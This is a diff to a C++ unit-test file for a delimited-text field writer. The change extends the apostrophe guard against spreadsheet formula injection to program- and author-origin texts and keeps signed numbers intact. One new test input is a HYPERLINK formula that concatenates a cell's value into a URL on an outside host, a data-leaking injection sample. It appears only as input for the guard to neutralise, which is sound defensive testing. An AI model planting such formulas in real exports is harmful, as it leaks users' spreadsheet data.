@@ -1,6 +1,6 @@
 // The one field writer of the delimited texts: what each format makes of texts that hold its
 // separator, quotes and line breaks, which typed texts get the apostrophe that keeps a
-// spreadsheet from running them, and the numbers that keep their sign.
+// spreadsheet from running them (typed or the author's), and the numbers that keep their sign.
 #include <gtest/gtest.h>
 
 #include "common/text/DelimitedField.h"
@@ -23,7 +23,8 @@ TEST(DelimitedField, EachFormatKeepsTheFieldWhole) {
         {"a\r\nb", "\"a\r\nb\"", "\"a\vb\"", "a\vb"},
         {"a\rb\nc", "\"a\rb\nc\"", "\"a\vb\vc\"", "a\vb\vc"},
         {"a\n\r\nb", "\"a\n\r\nb\"", "\"a\v\vb\"", "a\v\vb"},
-        {"\t\t", "\"\t\t\"", "\"\t\t\"", "  "},
+        // A leading TAB starts a formula: the guard comes first, then the format's own rules.
+        {"\t\t", "\"'\t\t\"", "\"'\t\t\"", "'  "},
         {"Привет", "\"Привет\"", "\"Привет\"", "Привет"},
     };
     for (const auto& c : cases) {
@@ -38,7 +39,7 @@ TEST(DelimitedField, EachFormatKeepsTheFieldWhole) {
     EXPECT_EQ(DelimitedField::Field("a;b\nc", bare), "a b\vc");
 }
 
-TEST(DelimitedField, TypedTextsThatStartAFormulaAreGuarded) {
+TEST(DelimitedField, TextsThatStartAFormulaAreGuarded) {
     const struct {
         const char* text;
         Origin origin;
@@ -54,9 +55,23 @@ TEST(DelimitedField, TypedTextsThatStartAFormulaAreGuarded) {
         {"a=1", Origin::Typed, "a=1"},
         {"'=1", Origin::Typed, "'=1"},
         {"", Origin::Typed, ""},
-        // The author's texts and the program's own stay as they are.
-        {"=1+1", Origin::Program, "=1+1"},
-        {"-5 to 0", Origin::Program, "-5 to 0"},
+        // The author's texts and the program's own are guarded alike; their numbers stay.
+        {"=1+1", Origin::Program, "'=1+1"},
+        {"=HYPERLINK(\"http://x/\"&A1,\"Click\")", Origin::Program,
+         "'=HYPERLINK(\"http://x/\"&A1,\"Click\")"},
+        {"-5 to 0", Origin::Program, "'-5 to 0"},
+        {"+1", Origin::Program, "+1"},
+        {"@x", Origin::Program, "'@x"},
+        {"\tx", Origin::Program, "' x"},
+        {"\rx", Origin::Program, "'\vx"},
+        {"-5", Origin::Program, "-5"},
+        {"-12.5%", Origin::Program, "-12.5%"},
+        {"-1e-05", Origin::Program, "-1e-05"},
+        {"+1.5E+20", Origin::Program, "+1.5E+20"},
+        {"-1e", Origin::Program, "'-1e"},
+        {"-1e5e3", Origin::Program, "'-1e5e3"},
+        {"-%", Origin::Program, "'-%"},
+        {"Plain", Origin::Program, "Plain"},
         // A question that asks for a number keeps plain numbers, nothing else.
         {"-5", Origin::TypedNumber, "-5"},
         {"+2.5", Origin::TypedNumber, "+2.5"},
